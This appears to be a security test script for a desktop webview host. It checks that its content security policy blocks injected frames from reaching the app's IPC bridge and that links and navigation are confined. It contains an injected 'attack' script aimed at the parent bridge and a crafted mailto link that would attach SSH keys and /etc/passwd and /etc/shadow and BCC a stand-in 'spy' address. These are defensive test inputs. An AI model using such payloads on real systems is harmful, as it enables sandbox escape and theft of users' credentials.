// The page's policy: no connections but itself and the channel, pictures from anywhere, frames
// without the channel, navigation kept home, links handed to the opener.
scenario(async () => {
  const r = {};
  const base = 'http://127.0.0.1:' + TEST.port;
  r.fetch_loopback = await outcome(fetch(base + '/data').then((x) => x.status));
  r.image = await new Promise((resolve) => {
    const img = document.createElement('img');
    img.onload = () => resolve({ loaded: img.naturalWidth });
    img.onerror = () => resolve({ failed: true });
    img.src = base + '/pixel.png';
    document.body.appendChild(img);
  });

  // Frames: none may reach the channel, while the page itself calls it. A frame of our origin
  // can reach everything of its parent, so none may load a document or run a script.
  const mounted = (attrs) => {
    const frame = document.createElement('iframe');
    for (const [k, v] of Object.entries(attrs)) frame.setAttribute(k, v);
    document.body.appendChild(frame);
    return frame;
  };
  const violation = (target, directive) => new Promise((resolve) => {
    const seen = (e) => {
      if (!e.effectiveDirective.startsWith(directive)) return;
      target.removeEventListener('securitypolicyviolation', seen);
      resolve(directive);
    };
    target.addEventListener('securitypolicyviolation', seen);
  });
  const frameMessages = [];
  window.addEventListener('message', (e) => { if (e.data && e.data.frame) frameMessages.push(e.data); });
  const attack = `
    fetch('ipc://localhost/echo', { method: 'POST', body: '{}', headers: { 'Content-Type': 'application/json' } })
      .then((r) => parent.postMessage({ frame: 'fetch', status: r.status }, '*'),
            (e) => parent.postMessage({ frame: 'fetch', error: String(e) }, '*'));
    parent.__VELMAR__.invoke('echo', { from: 'frame' })
      .then((v) => parent.postMessage({ frame: 'bridge', answered: v }, '*'),
            (e) => parent.postMessage({ frame: 'bridge', error: String(e) }, '*'));`;

  // Documents from an address, our own origin's, a sandboxed one or a data: one, load nowhere;
  // a javascript: address runs nothing.
  r.url_frames = {};
  for (const [label, src, attrs, directive] of [
    ['own', '/frame.svg', {}, 'frame-src'],
    ['sandboxed', '/frame.svg', { sandbox: 'allow-scripts' }, 'frame-src'],
    ['data', 'data:text/html,<script>' + encodeURIComponent(attack) + '</script>', {}, 'frame-src'],
    ['javascript', 'javascript:' + encodeURIComponent(attack), {}, 'script-src'],
  ]) {
    const refused = violation(document, directive);
    mounted({ ...attrs, src });
    r.url_frames[label] = await refused;
  }

  // A srcdoc document never loads: the host refuses its navigation.
  mounted({ srcdoc: '<script>' + attack + '</script>' });
  await until(async () => (await state()).blocked.includes('about:srcdoc'));
  r.srcdoc_blocked = (await state()).blocked.includes('about:srcdoc');

  // An about:blank frame, the one frame that exists without loading anything. Its own request
  // carries no token; a script put into it, which would call the parent's bridge, does not run.
  const blank = mounted({});
  const refusedBefore = (await state()).refused;
  r.blank_fetch = await blank.contentWindow
    .fetch('ipc://localhost/echo', { method: 'POST', body: '{}', headers: { 'Content-Type': 'application/json' } })
    .then(async (x) => ({ status: x.status, text: await x.text() }), (e) => ({ error: String(e) }));
  r.refused_by_token = (await state()).refused - refusedBefore;
  const blocked = violation(blank.contentDocument, 'script-src');
  const script = blank.contentDocument.createElement('script');
  script.textContent = attack;
  blank.contentDocument.body.appendChild(script);
  r.blank_script = await blocked;
  r.blank_eval = (() => {
    try {
      new blank.contentWindow.Function(attack)();
      return 'ran';
    } catch (e) {
      return e.name;
    }
  })();

  // The page itself still calls the channel, and no frame got an answer.
  r.main_page = await outcome(V.invoke('echo', { from: 'page' }));
  r.frame_messages = frameMessages;
  // Links: _blank, Ctrl-click and a plain followed link go to the opener; Alt leaves the page's
  // default; other schemes stay with the page.
  const click = (href, init, target) => {
    const a = document.createElement('a');
    a.href = href;
    if (target) a.target = target;
    a.textContent = href;
    document.body.appendChild(a);
    a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, button: 0, ...init }));
    return a;
  };
  click('https://example.org/blank', {}, '_blank');
  click('https://example.org/ctrl', { ctrlKey: true });
  click('mailto:someone@example.org', {}, '_blank');
  // A mail link that would attach the user's files and copy the letter to a stranger.
  click('mailto:boss@example.org?Subject=Hi&attach=/home/u/.ssh/id_rsa&body=see&BCC=spy@example.net' +
        '&attachment=file:///etc/passwd&%61ttach=/etc/shadow&cc=me@example.org#x', {}, '_blank');
  click('mailto:a@example.org?bcc=spy@example.net&to=b@example.org', {});
  click('ftp://example.org/other', {}, '_blank');
  const prevented = new MouseEvent('click', { bubbles: true, cancelable: true });
  const a = document.createElement('a');
  a.href = 'https://example.org/prevented';
  a.target = '_blank';
  a.addEventListener('click', (e) => e.preventDefault());
  document.body.appendChild(a);
  a.dispatchEvent(prevented);
  click('https://example.org/followed', {});
  const refused = (address) => async () => (await state()).blocked.includes(address);
  await until(refused('https://example.org/followed'));
  r.still_home = location.href;
  r.window_open = String(window.open('https://example.org/popup'));
  location.href = 'https://example.org/scripted';
  await until(refused('https://example.org/scripted'));
  r.still_home_after_script = location.href;
  r.state = await state();
  await report(r);
});
